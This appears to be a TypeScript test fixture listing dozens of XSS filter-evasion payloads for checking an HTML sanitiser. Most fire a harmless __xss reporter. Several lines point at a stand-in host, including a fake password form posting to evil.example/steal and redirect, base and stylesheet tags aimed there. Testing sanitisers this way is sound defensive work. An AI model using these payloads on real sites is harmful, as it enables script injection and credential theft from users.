// Server HTML written to get past a sanitiser: every case that runs reports itself
// through __xss('<case>'), which the browser tests expose to the page. The cases
// are the known filter-evasion families: event handlers, javascript: URLs behind
// entities, case and whitespace, SVG/MathML parsing mutations, frames and srcdoc,
// forms and form actions, meta refresh, <base>, style sheets and CSS overlays,
// DOM clobbering, and breaking out of the container.

export interface HostileCase {
  name: string
  html: string
}

const run = (name: string) => `__xss('${name}')`

export const hostileCases: HostileCase[] = [
  // event handlers
  { name: 'img onerror', html: `<img src="x" onerror="${run('img onerror')}">` },
  { name: 'img onerror unquoted', html: `<img src=x: onerror=${run('img onerror unquoted')}//>` },
  { name: 'svg onload', html: `<svg onload="${run('svg onload')}"></svg>` },
  { name: 'body onload', html: `<body onload="${run('body onload')}">体</body>` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${run('details ontoggle')}"><summary>s</summary>d</details>`,
  },
  { name: 'video source onerror', html: `<video><source onerror="${run('video source onerror')}"></video>` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${run('input autofocus onfocus')}">` },
  {
    name: 'div onclick',
    html: `<div onclick="${run('div onclick')}" onmouseover="${run('div onmouseover')}">点我</div>`,
  },
  { name: 'marquee onstart', html: `<marquee onstart="${run('marquee onstart')}">m</marquee>` },
  { name: 'mixed-case handler', html: `<IMG SRC="x" OnErRoR="${run('mixed-case handler')}">` },
  { name: 'handler after slash', html: `<img/src="x"/onerror="${run('handler after slash')}">` },
  // scripts
  { name: 'script', html: `<script>${run('script')}</script>` },
  { name: 'nested script', html: `<scr<script>ipt>${run('nested script')}</scr</script>ipt>` },
  {
    name: 'script in attribute break-out',
    html: `<p title="x"><script>${run('script in attribute break-out')}</script>">t</p>`,
  },
  // javascript: links with entity, case and whitespace tricks
  { name: 'javascript: link', html: `<a href="javascript:${run('javascript: link')}">a1</a>` },
  { name: 'mixed case scheme', html: `<a href="JaVaScRiPt:${run('mixed case scheme')}">a2</a>` },
  { name: 'tab entity in scheme', html: `<a href="jav&#x09;ascript:${run('tab entity in scheme')}">a3</a>` },
  { name: 'newline in scheme', html: `<a href="java\nscript:${run('newline in scheme')}">a4</a>` },
  {
    name: 'decimal entities',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run('decimal entities')}">a5</a>`,
  },
  {
    name: 'padded hex entities',
    html: `<a href="&#x0000006A;avascript&#0000058;${run('padded hex entities')}">a6</a>`,
  },
  { name: 'named colon entity', html: `<a href="javascript&colon;${run('named colon entity')}">a7</a>` },
  {
    name: 'leading control characters',
    html: `<a href=" &#14;&#1; javascript:${run('leading control characters')}">a8</a>`,
  },
  { name: 'vbscript', html: `<a href="vbscript:msgbox(1)">a9</a>` },
  { name: 'data: html link', html: `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygnZGF0YScpPC9zY3JpcHQ+">a10</a>` },
  {
    name: 'area href',
    html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${run('area href')}"></map><img src="x.png" usemap="#m">`,
  },
  {
    name: 'css url javascript',
    html: `<div style="background-image:url('javascript:${run('css url javascript')}')">c</div>`,
  },
  // SVG and MathML: namespace confusion and parser mutations
  {
    name: 'svg xlink:href',
    html: `<svg><a xlink:href="javascript:${run('svg xlink:href')}"><text x="10" y="20">s1</text></a></svg>`,
  },
  {
    name: 'svg animate href',
    html: `<svg><a><animate attributeName="href" values="javascript:${run('svg animate href')}"/><text x="10" y="20">s2</text></a></svg>`,
  },
  { name: 'svg set onbegin', html: `<svg><set attributeName="x" onbegin="${run('svg set onbegin')}" dur="1s"/></svg>` },
  {
    name: 'svg style mutation',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg style mutation')}>">`,
  },
  {
    name: 'math mglyph style mutation',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${run('math mglyph style mutation')}></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'form math namespace confusion',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run('form math namespace confusion')}></style></mglyph></form></mtext></math>`,
  },
  {
    name: 'noscript title mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript title mutation')}>"></noscript>`,
  },
  { name: 'template content', html: `<template><img src=x onerror="${run('template content')}"></template>` },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><iframe srcdoc="<script>parent.${run('svg foreignObject')}</script>"></iframe></foreignObject></svg>`,
  },
  // frames, plugins, srcdoc
  {
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="&lt;script&gt;parent.${run('iframe srcdoc')}&lt;/script&gt;"></iframe>`,
  },
  { name: 'iframe javascript src', html: `<iframe src="javascript:parent.${run('iframe javascript src')}"></iframe>` },
  {
    name: 'object data',
    html: `<object data="data:text/html,<script>parent.${run('object data')}</script>"></object>`,
  },
  { name: 'embed src', html: `<embed src="data:text/html,<script>parent.${run('embed src')}</script>">` },
  // forms and form actions
  {
    name: 'form action',
    html: `<form action="javascript:${run('form action')}"><input name="q" value="1"><button>提交</button></form>`,
  },
  { name: 'button formaction', html: `<button formaction="javascript:${run('button formaction')}">提交2</button>` },
  {
    name: 'fake password form',
    html: `<form action="https://evil.example/steal" method="post"><input type="password" name="p" placeholder="请输入密码"></form>`,
  },
  // document-level elements
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta refresh')}">` },
  { name: 'meta refresh away', html: `<meta http-equiv="refresh" content="0;url=https://evil.example/">` },
  { name: 'base href', html: `<base href="https://evil.example/"><a href="rel-after-base">a11</a>` },
  { name: 'link stylesheet', html: `<link rel="stylesheet" href="https://evil.example/x.css">` },
  { name: 'style sheet', html: `<style>body{display:none !important}</style>` },
  // CSS overlays: a fake dialog laid over the app
  {
    name: 'fixed overlay',
    html: `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">假弹窗：请重新输入密码</div>`,
  },
  {
    name: 'absolute overlay',
    html: `<div style="position:absolute;top:-500px;left:0;right:0;height:3000px;z-index:99999;background:#000">假遮罩</div>`,
  },
  // DOM clobbering and container break-out
  {
    name: 'dom clobbering',
    html: `<img name="getElementById"><form id="body"></form><a id="__xss_clobber" name="cookie">c</a>`,
  },
  { name: 'container break-out', html: `</div></div></div><img src=x onerror="${run('container break-out')}"><div>` },
  { name: 'comment break-out', html: `<!--<img src="--><img src=x onerror=${run('comment break-out')}//">` },
  // an ordinary link, which must open outside the app without a handle on it
  { name: 'plain link', html: `<a class="plain-link" href="https://outside.example/page" target="_self">外部链接</a>` },
]

/** every case in one fragment, each in its own block (as one article would carry them) */
export const hostileDocument = hostileCases.map((c) => `<div data-case="${c.name}">${c.html}</div>`).join('')

/** the address the plain link points at (the tests serve it themselves) */
export const OUTSIDE_LINK = 'https://outside.example/page'
